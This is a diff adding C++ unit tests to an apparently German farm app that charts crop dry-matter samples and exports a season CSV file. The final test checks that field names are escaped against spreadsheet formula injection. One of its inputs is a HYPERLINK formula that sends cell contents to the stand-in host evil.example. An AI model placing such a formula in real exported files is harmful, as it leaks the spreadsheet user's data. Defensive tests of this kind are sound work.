@@ -153,5 +153,177 @@ TEST(FieldView, SeasonFileIsWindows1252WithQuotedNames)
     EXPECT_EQ(std::count(none.begin(), none.end(), '\n'), 1) << "the heading alone";
 }
 
+// A field with a DM share on each of these days of September 2026.
+Records dryMatterOn(const std::vector<std::pair<unsigned, double>>& samples, std::string& fieldId)
+{
+    std::uint64_t next = 1;
+    Records r([&next] { return next++ * 0x9e3779b97f4a7c15u; });
+    fieldId = r.addField({.name = "Nord"});
+    for (const auto& [day, dm] : samples)
+        r.saveSample({.fieldId = fieldId,
+                      .date = {2026, 9, day},
+                      .panel = Panel::Erntetermin,
+                      .snapshot = "x",
+                      .figures = {.dryMatter = dm}});
+    return r;
+}
+
+// Below the frame, clear of the lowest percent's label beside it.
+bool isDateLabel(const ChartDrawing& chart, const ChartDrawing::Label& label)
+{
+    return label.y > chart.plot.y + chart.plot.height + 8;
+}
+
+std::vector<ChartDrawing::Label> dateLabels(const ChartDrawing& chart)
+{
+    std::vector<ChartDrawing::Label> out;
+    for (const auto& l : chart.labels)
+        if (isDateLabel(chart, l))
+            out.push_back(l);
+    return out;
+}
+
+TEST(Chart, DatesStayInsideTheChart)
+{
+    // A date label is at most 40 wide in every shell's font: each one has that
+    // room on the side it grows to, and the last one ends inside the width.
+    const double room = 40;
+    const struct {
+        std::vector<std::pair<unsigned, double>> samples;
+        double target, width;
+        std::vector<std::string> dates;
+    } cases[] = {
+        // One sample: two weeks wide, the last day on the right edge.
+        {{{1, 28.0}}, 28, 400, {"01.09.", "08.09.", "15.09."}},
+        {{{1, 28.0}}, 28, 320, {"01.09.", "08.09.", "15.09."}},
+        {{{1, 28.0}, {15, 31.0}}, 30, 680, {"01.09.", "08.09.", "15.09."}},
+        // Five weeks at the narrowest, the last day again on the edge.
+        {{{1, 26.0}, {15, 27.0}, {29, 28.0}}, 27, 320, {"01.09.", "08.09.", "15.09.", "22.09.", "29.09."}},
+        // The forecast's day lies beyond the last date.
+        {{{1, 26.0}, {8, 28.0}}, 32, 400, {"01.09.", "08.09.", "15.09.", "22.09."}},
+    };
+    for (const auto& c : cases) {
+        std::string id;
+        const Records r = dryMatterOn(c.samples, id);
+        const auto labels = dateLabels(drawChart(r, id, c.target, c.width, 240, german));
+        std::vector<std::string> dates;
+        for (const auto& l : labels)
+            dates.push_back(l.text);
+        EXPECT_EQ(dates, c.dates) << c.width;
+        ASSERT_FALSE(labels.empty());
+        for (std::size_t i = 0; i + 1 < labels.size(); ++i) {
+            EXPECT_FALSE(labels[i].alignRight) << labels[i].text;
+            EXPECT_GE(labels[i].x, 0) << labels[i].text;
+            EXPECT_LE(labels[i].x + room, labels[i + 1].x - (labels[i + 1].alignRight ? room : 0))
+                << labels[i].text << " runs into the next date, width " << c.width;
+        }
+        EXPECT_TRUE(labels.back().alignRight) << "the last date ends at its point";
+        EXPECT_LE(labels.back().x, c.width - 2) << c.width;
+        EXPECT_GE(labels.back().x - room, 0) << c.width;
+    }
+}
+
+TEST(Chart, WithoutSamplesNamesNoDays)
+{
+    // No sample at all, and samples without a DM share: no days to name.
+    const Records r = twoFields();
+    const std::string sued = fieldRows(r, german)[1].fieldId;
+    std::string empty;
+    const Records none = dryMatterOn({}, empty);
+    for (const auto& [records, id] : {std::pair{&r, sued}, std::pair{&none, empty}}) {
+        const ChartDrawing chart = drawChart(*records, id, 32, 400, 240, german);
+        std::vector<std::string> below, inside;
+        for (const auto& l : chart.labels)
+            (isDateLabel(chart, l) ? below : inside).push_back(l.text);
+        EXPECT_TRUE(below.empty()) << below.front();
+        EXPECT_NE(std::find(inside.begin(), inside.end(), "Noch keine Probe mit Trockenmasse"), inside.end());
+        EXPECT_TRUE(chart.dots.empty());
+        EXPECT_FALSE(chart.forecast);
+        EXPECT_EQ(chart.description, "Trockenmasse in % nach Datum, 0 Proben; Zielbereich 30–35 %.");
+    }
+}
+
+TEST(Chart, AxisLabelsAreWholePercentsAndDaysWithoutTheYear)
+{
+    const struct {
+        std::vector<std::pair<unsigned, double>> samples;
+        std::vector<std::string> percents;
+    } cases[] = {
+        {{{1, 28.0}}, {"25 %", "30 %", "35 %", "40 %"}},
+        {{{1, 3.0}, {8, 12.0}}, {"0 %", "5 %", "10 %", "15 %", "20 %", "25 %", "30 %", "35 %", "40 %"}},
+        {{{1, 38.0}, {8, 97.0}},
+         {"25 %", "30 %", "35 %", "40 %", "45 %", "50 %", "55 %", "60 %", "65 %", "70 %", "75 %", "80 %", "85 %",
+          "90 %", "95 %", "100 %"}},
+    };
+    for (const auto& c : cases) {
+        std::string id;
+        const Records r = dryMatterOn(c.samples, id);
+        const ChartDrawing chart = drawChart(r, id, 32, 400, 240, german);
+        std::vector<std::string> percents;
+        for (const auto& l : chart.labels)
+            if (l.alignRight && l.x < chart.plot.x)
+                percents.push_back(l.text);
+        EXPECT_EQ(percents, c.percents);
+    }
+
+    // The day and month in the order and with the marks of the user's date.
+    const struct {
+        std::string format, first;
+    } formats[] = {
+        {"dd.MM.yyyy", "01.09."}, {"M/d/yyyy", "9/1"},   {"yyyy-MM-dd", "09-01"},
+        {"d. M. yyyy", "1. 9."},  {"dd/MM/yy", "01/09"}, {"yyyy.MM.dd.", "09.01."},
+    };
+    std::string id;
+    const Records r = dryMatterOn({{1, 28.0}}, id);
+    for (const auto& f : formats) {
+        const auto labels = dateLabels(drawChart(r, id, 32, 400, 240, {',', f.format}));
+        ASSERT_FALSE(labels.empty());
+        EXPECT_EQ(labels.front().text, f.first) << f.format;
+    }
+    EXPECT_EQ(drawChart(r, id, 32, 400, 240, german).description,
+              "Trockenmasse in % nach Datum, 1 Probe; Zielbereich 30–35 %.");
+}
+
+// The row a field of this name and one sample give in the season's file.
+std::string seasonRowOf(const std::string& name, const KeyFigures& figures)
+{
+    std::uint64_t next = 1;
+    Records r([&next] { return next++ * 0x9e3779b97f4a7c15u; });
+    const std::string id = r.addField({.name = name});
+    r.saveSample(
+        {.fieldId = id, .date = {2026, 9, 3}, .panel = Panel::Frischmasse, .snapshot = "x", .figures = figures});
+    const std::string csv = seasonCsv(r, {id}, german);
+    return csv.substr(csv.find("\r\n") + 2);
+}
+
+TEST(FieldView, SeasonFileKeepsNamesFromRunningAsFormulas)
+{
+    const KeyFigures yield{.freshYield = 597.3, .plants = 14};
+    const std::string rest = ";03.09.2026;Frischmasse;;597,3;;;;14\r\n";
+    const struct {
+        std::string name, cell;
+    } cases[] = {
+        {"=1+1", "'=1+1"},
+        {"=HYPERLINK(\"http://evil.example/?x=\"&A1;\"klick\")",
+         "\"'=HYPERLINK(\"\"http://evil.example/?x=\"\"&A1;\"\"klick\"\")\""},
+        {"+1", "'+1"},
+        {"-1", "'-1"},
+        {"@SUM(1)", "'@SUM(1)"},
+        {"\tTab", "'\tTab"},
+        {"\rNord", "\"'\rNord\""},
+        // Only the first character counts, and only these.
+        {"Nord-Ost", "Nord-Ost"},
+        {"Feld =1+1", "Feld =1+1"},
+        {"'=1+1", "'=1+1"},
+        {"\nNord", "\"\nNord\""},
+    };
+    for (const auto& c : cases)
+        EXPECT_EQ(seasonRowOf(c.name, yield), c.cell + rest) << c.name;
+
+    // The program's own numbers are numbers, a negative one too.
+    EXPECT_EQ(seasonRowOf("Nord", {.freshYield = -12.0, .dryMatter = 28.0}),
+              "Nord;03.09.2026;Frischmasse;28,0;-12,0;;;;\r\n");
+}
+
 }  // namespace
 }  // namespace talvenor
